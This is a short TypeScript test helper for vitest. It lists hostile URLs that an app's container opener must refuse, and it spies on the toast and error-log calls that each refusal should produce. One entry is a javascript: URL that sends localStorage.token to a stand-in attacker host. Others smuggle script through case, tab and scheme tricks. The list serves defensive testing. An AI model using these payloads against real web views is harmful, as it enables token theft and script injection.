import { vi } from 'vitest';
import { LogUtil } from '@/util/LogUtil';
import { ToastUtils } from '@/util/ToastUtils';

/** Addresses no opener may put in the container: each would run or show in the app's own origin. */
export const HOSTILE_ADDRESSES = [
  'javascript:fetch("//evil.example/?t="+localStorage.token)',
  ' JavaScript:alert(1)',
  'java\tscript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'blob:http://127.0.0.1:8080/0b5e2c1e-7b1d-4c59-9a0f-2f8e1d3c4b5a',
  'file:///data/user/0/com.quillon/files/a.html',
  'VBScript:msgbox(1)',
] as const;

/** Records the toasts and the error lines, which a refused address must give. */
export function watchRefusals() {
  const toast = vi.spyOn(ToastUtils, 'show').mockImplementation(() => undefined);
  const error = vi.spyOn(LogUtil, 'e').mockImplementation(() => undefined);
  return {
    toasts: () => toast.mock.calls.map(([text]) => text),
    errorLines: () => error.mock.calls.map(([line]) => line),
  };
}
